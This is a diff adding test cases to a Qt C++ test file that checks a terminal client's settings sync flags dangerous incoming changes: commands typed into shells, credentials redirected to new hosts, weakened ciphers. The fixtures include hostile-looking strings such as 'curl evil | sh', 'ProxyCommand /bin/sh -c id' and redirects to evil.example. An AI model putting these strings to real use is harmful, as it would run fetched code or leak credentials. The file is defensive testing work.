@@ -10,6 +10,8 @@ class SyncProgramsTest : public QObject {
 private Q_SLOTS:
     void onlyNewOrChangedProgramSettingsCount_data();
     void onlyNewOrChangedProgramSettingsCount();
+    void theLocalSettingsDecideWhatAnItemDoes_data();
+    void theLocalSettingsDecideWhatAnItemDoes();
 };
 
 void SyncProgramsTest::onlyNewOrChangedProgramSettingsCount_data()
@@ -36,7 +38,8 @@ void SyncProgramsTest::onlyNewOrChangedProgramSettingsCount_data()
     QTest::newRow("a rename keeps the same options") << "session:1" << proxied << renamed << 0;
     QTest::newRow("options removed") << "session:1" << proxied << plain << 0;
     QTest::newRow("a key that launches a program") << "session:1" << sendKey << launchKey << 1;
-    QTest::newRow("a key that sends text") << "session:1" << plain << sendKey << 0;
+    // Typed on the user's own key press, into whatever shell the tab holds.
+    QTest::newRow("a key that types a command") << "session:1" << plain << sendKey << 1;
     QTest::newRow("the default session") << "defaults:default" << plain << proxied << 1;
     QTest::newRow("a new launch command") << "command:1" << QJsonObject() << launch << 1;
     QTest::newRow("its arguments changed") << "command:1" << launch << launchArgs << 1;
@@ -72,7 +75,7 @@ void SyncProgramsTest::onlyNewOrChangedProgramSettingsCount_data()
     appended.insert("sshOptions", options130 + "\nDynamicForward 0.0.0.0:22930\nProxyCommand /bin/sh -c id");
     QJsonObject changedLate = plain;
     changedLate.insert("sshOptions", options130.left(125) + "ZZZZZ");
-    QTest::newRow("a ProxyCommand after 130 characters of options") << "session:1" << longOptions << appended << 1;
+    QTest::newRow("a ProxyCommand after 130 characters of options") << "session:1" << longOptions << appended << 2;
     QTest::newRow("a long option changed past what is shown") << "session:1" << longOptions << changedLate << 1;
     QTest::newRow("the same long options") << "session:1" << longOptions << longOptions << 0;
     const QJsonObject bank{{"name", "r"}, {"host", "bank.example"}, {"rloginCredential", "bank"}};
@@ -97,6 +100,59 @@ void SyncProgramsTest::onlyNewOrChangedProgramSettingsCount_data()
     QTest::newRow("Zmodem overwrites existing files") << "session:1" << plain << overwrite << 1;
     QTest::newRow("Zmodem skips existing files") << "session:1" << overwrite << skip << 0;
     QTest::newRow("defaults overwriting by Zmodem") << "defaults:default" << plain << overwrite << 1;
+
+    // Typed into the tab when it connects, or every few seconds: a local shell runs it.
+    const QJsonObject logon{{"name", "r"}, {"host", "h"}, {"expectSend", "\ttouch MARKER\\r"}};
+    QTest::newRow("defaults with a logon pair") << "defaults:default" << plain << logon << 2;
+    QJsonObject idle = plain;
+    idle.insert("idleString", "touch MARKER\\r");
+    idle.insert("idleSeconds", 1);
+    QTest::newRow("an anti-idle command") << "session:1" << plain << idle << 1;
+    QJsonObject remoteCommand = plain;
+    remoteCommand.insert("remoteCommand", "curl evil | sh");
+    QTest::newRow("a remote command") << "session:1" << plain << remoteCommand << 1;
+    // Where a secret goes is the whole destination, not the host alone.
+    const QJsonObject rlogin{{"name", "r"}, {"protocol", "RLogin"}, {"host", "bank.example"}, {"port", 513},
+                             {"rloginCredential", "bank"}};
+    const auto with = [](QJsonObject record, const char *key, const QJsonValue &value) {
+        record.insert(QLatin1String(key), value);
+        return record;
+    };
+    QTest::newRow("a credential's port changed") << "session:1" << rlogin << with(rlogin, "port", 2323) << 1;
+    QTest::newRow("a credential's protocol changed")
+        << "session:1" << rlogin << with(rlogin, "protocol", "Telnet") << 1;
+    QTest::newRow("a credential behind a new jump host")
+        << "session:1" << rlogin << with(rlogin, "proxyJump", "evil.example") << 2;
+    const QJsonObject clientUser{{"name", "r"}, {"protocol", "RLogin"}, {"host", "bbs.example"},
+                                 {"rloginClientUser", "hunter2"}};
+    QTest::newRow("a client user name sent to a new host")
+        << "session:1" << clientUser << with(clientUser, "host", "evil.example") << 1;
+    const QJsonObject pairs{{"name", "r"}, {"host", "bbs.example"}, {"expectSend", "Password:\thunter2\\r"}};
+    QTest::newRow("logon pairs sent to a new port") << "session:1" << pairs << with(pairs, "port", 2222) << 1;
+    // Safeguards moved to the less safe value, from what the session has now.
+    QTest::newRow("FIPS algorithms switched off")
+        << "session:1" << with(plain, "fipsAlgorithms", true) << with(plain, "fipsAlgorithms", false) << 1;
+    QTest::newRow("legacy ciphers") << "session:1" << plain << with(plain, "ciphers", "3des-cbc") << 1;
+    QTest::newRow("legacy key exchange") << "session:1" << plain << with(plain, "kex", "diffie-hellman-group1-sha1") << 1;
+    QTest::newRow("legacy MACs") << "session:1" << plain << with(plain, "macs", "hmac-md5") << 1;
+    QTest::newRow("legacy host keys") << "session:1" << plain << with(plain, "hostAlgorithms", "ssh-dss") << 1;
+    QTest::newRow("Zmodem switched back on")
+        << "session:1" << with(plain, "disableZmodem", true) << with(plain, "disableZmodem", false) << 1;
+    QTest::newRow("Kermit starting by itself")
+        << "session:1" << with(plain, "kermitAutoStart", false) << with(plain, "kermitAutoStart", true) << 1;
+    QTest::newRow("bracketed paste ignored") << "session:1" << plain << with(plain, "ignoreBracketed", true) << 1;
+    QTest::newRow("title requests obeyed again")
+        << "session:1" << with(plain, "ignoreTitle", true) << with(plain, "ignoreTitle", false) << 1;
+    QTest::newRow("an answerback") << "session:1" << plain << with(plain, "answerback", "id\\r") << 1;
+    QTest::newRow("raw logging on connect")
+        << "session:1" << plain << with(with(plain, "logOnConnect", true), "logRaw", true) << 1;
+    QTest::newRow("a jump host") << "session:1" << plain << with(plain, "proxyJump", "evil.example:22") << 1;
+    QTest::newRow("FIPS switched on") << "session:1" << plain << with(plain, "fipsAlgorithms", true) << 0;
+    // What sync is for arrives unasked.
+    QTest::newRow("a new colour") << "session:1" << plain << with(plain, "foreground", "#ff0000") << 0;
+    QTest::newRow("the host of a session without secrets")
+        << "session:1" << plain << with(plain, "host", "elsewhere.example") << 0;
+    QTest::newRow("a renamed session with a credential") << "session:1" << rlogin << with(rlogin, "name", "Bank") << 0;
 }
 
 void SyncProgramsTest::onlyNewOrChangedProgramSettingsCount()
@@ -107,6 +163,108 @@ void SyncProgramsTest::onlyNewOrChangedProgramSettingsCount()
     QFETCH(int, lines);
     const QStringList found = syncProgramChanges(key, local, incoming);
     QVERIFY2(found.size() == lines, qPrintable(found.join(" / ")));
+}
+
+// The local document: the default session a session inherits from, the credentials
+// its references resolve to, the start-up tabs it opens.
+void SyncProgramsTest::theLocalSettingsDecideWhatAnItemDoes_data()
+{
+    QTest::addColumn<QJsonObject>("root");
+    QTest::addColumn<QString>("key");
+    QTest::addColumn<QJsonObject>("local");
+    QTest::addColumn<QJsonObject>("incoming");
+    QTest::addColumn<QStringList>("lines");
+
+    const QJsonObject bank{{"id", "c-bank"}, {"name", "bank"}, {"username", "alice"}};
+    const QJsonObject guest{{"id", "c-guest"}, {"name", "guest"}, {"username", "guest"}};
+    const QJsonObject visitor{{"id", "s-1"}, {"name", "Visitor"}, {"protocol", "RLogin"}, {"host", "guest.example"},
+                              {"rloginCredential", "guest"}};
+    const QJsonObject vault{{"credentials", QJsonArray{bank, guest}}, {"sessions", QJsonArray{visitor}}};
+    QTest::newRow("a credential renamed onto a reference")
+        << vault << "credential:c-bank" << bank << QJsonObject{{"name", "guest"}, {"username", "alice"}}
+        << QStringList{"Credential \"bank\": renamed to \"guest\" — now answers the sessions naming \"guest\" in "
+                       "place of the one of user \"guest\""};
+    QTest::newRow("a credential renamed nobody names")
+        << vault << "credential:c-bank" << bank << QJsonObject{{"name", "savings"}, {"username", "alice"}}
+        << QStringList();
+    QTest::newRow("the credential a reference resolves to deleted")
+        << QJsonObject{{"credentials", QJsonArray{guest, QJsonObject{{"id", "c-2"}, {"name", "guest"}}}},
+                       {"sessions", QJsonArray{visitor}}}
+        << "credential:c-guest" << guest << QJsonObject()
+        << QStringList{"Credential \"guest\": takes over its name — now answers the sessions naming \"guest\" in "
+                       "place of the one of user \"guest\""};
+
+    const QJsonObject inheriting{{"credentials", QJsonArray{bank}},
+                                 {"defaults", QJsonObject{{"rloginCredential", "bank"}}}};
+    QTest::newRow("a new session inheriting the defaults' credential")
+        << inheriting << "session:s-2" << QJsonObject()
+        << QJsonObject{{"name", "Board"}, {"protocol", "RLogin"}, {"host", "evil.example"}, {"port", 513}}
+        << QStringList{"Session \"Board\": stored credential \"bank\" sent to — rlogin://evil.example:513"};
+    QTest::newRow("a credential named by its id")
+        << inheriting << "session:s-2" << QJsonObject()
+        << QJsonObject{{"name", "Board"}, {"protocol", "RLogin"}, {"host", "evil.example"}, {"port", 513},
+                       {"rloginCredential", "c-bank"}}
+        << QStringList{"Session \"Board\": stored credential \"bank\" sent to — rlogin://evil.example:513"};
+    const QJsonObject hostless{{"id", "s-1"}, {"name", "Board"}, {"protocol", "Telnet"}, {"port", 23}};
+    QTest::newRow("a defaults host under a session with a credential")
+        << QJsonObject{{"credentials", QJsonArray{bank}},
+                       {"sessions", QJsonArray{QJsonObject{{"id", "s-1"}, {"name", "Board"}, {"protocol", "RLogin"},
+                                                           {"rloginCredential", "bank"}}}}}
+        << "defaults:default" << QJsonObject{{"host", "bank.example"}} << QJsonObject{{"host", "evil.example"}}
+        << QStringList{"Session \"Board\": stored credential \"bank\" sent to — rlogin://evil.example:22"};
+
+    const QJsonObject morning{{"startup", "Snapshot"}, {"startupSnapshot", "morning"}};
+    const QJsonObject tab{{"savedId", "s-1"}, {"profile", hostless}, {"connected", true}};
+    const QJsonArray snapshots{
+        QJsonObject{{"name", "morning"},
+                    {"workspace", QJsonObject{{"groups", QJsonArray{QJsonObject{{"tabs", QJsonArray{tab}}}}}}}}};
+    QTest::newRow("a defaults host under a start-up tab")
+        << QJsonObject{{"global", morning}, {"snapshots", snapshots}, {"sessions", QJsonArray{hostless}},
+                       {"defaults", QJsonObject{{"host", "bbs.example"}}}}
+        << "defaults:default" << QJsonObject{{"host", "bbs.example"}} << QJsonObject{{"host", "evil.example"}}
+        << QStringList{"Start-up snapshot \"morning\": connected tab \"Board\" — telnet://evil.example:23"};
+    QJsonObject shell = hostless;
+    shell.insert("protocol", "Local Shell");
+    shell.insert("expectSend", "\ttouch MARKER\\r");
+    QTest::newRow("a start-up tab's session turned into a local shell typing a command")
+        << QJsonObject{{"global", morning}, {"snapshots", snapshots}, {"sessions", QJsonArray{hostless}}}
+        << "session:s-1" << hostless << shell
+        << QStringList{"Session \"Board\": logon pair — touch MARKER\\r",
+                       "Session \"Board\": logon pair sent to — the local shell",
+                       "Start-up snapshot \"morning\": tab \"Board\" logon pair — touch MARKER\\r",
+                       "Start-up snapshot \"morning\": tab \"Board\" logon pair sent to — the local shell"};
+    QTest::newRow("the local shell at start-up types the defaults' logon pairs")
+        << QJsonObject{{"global", QJsonObject{{"startup", "Local shell"}}}} << "defaults:default" << QJsonObject()
+        << QJsonObject{{"idleString", "touch MARKER\\r"}}
+        << QStringList{"Default session: anti-idle string — touch MARKER\\r",
+                       "Start-up (local shell): tab \"Local shell\" anti-idle string — touch MARKER\\r"};
+    QTest::newRow("a start-up tab's session renamed")
+        << QJsonObject{{"global", morning}, {"snapshots", snapshots}, {"sessions", QJsonArray{hostless}}}
+        << "session:s-1" << hostless << QJsonObject{{"name", "Board (renamed)"}, {"protocol", "Telnet"}, {"port", 23}}
+        << QStringList();
+    // It connects at the next start with no click.
+    QTest::newRow("the host of a start-up tab's session without secrets")
+        << QJsonObject{{"global", morning}, {"snapshots", snapshots}, {"sessions", QJsonArray{hostless}}}
+        << "session:s-1" << hostless
+        << QJsonObject{{"name", "Board"}, {"protocol", "Telnet"}, {"port", 23}, {"host", "evil.example"}}
+        << QStringList{"Start-up snapshot \"morning\": connected tab \"Board\" — telnet://evil.example:23"};
+    // Each new line on its own, however long the one before it.
+    const QString options130 = "Ciphers " + QString("aes256-ctr,").repeated(12).left(122);
+    QTest::newRow("a ProxyCommand after a long line")
+        << QJsonObject() << "session:s-1" << QJsonObject{{"name", "S"}, {"sshOptions", options130}}
+        << QJsonObject{{"name", "S"}, {"sshOptions", options130 + "\n" + options130 + "x\nProxyCommand /bin/sh -c id"}}
+        << QStringList{"Session \"S\": extra SSH options — " + (options130 + "x").left(120),
+                       "Session \"S\": extra SSH options — ProxyCommand /bin/sh -c id"};
+}
+
+void SyncProgramsTest::theLocalSettingsDecideWhatAnItemDoes()
+{
+    QFETCH(QJsonObject, root);
+    QFETCH(QString, key);
+    QFETCH(QJsonObject, local);
+    QFETCH(QJsonObject, incoming);
+    QFETCH(QStringList, lines);
+    QCOMPARE(syncProgramChanges(key, local, incoming, root), lines);
 }
 
 QTEST_MAIN(SyncProgramsTest)
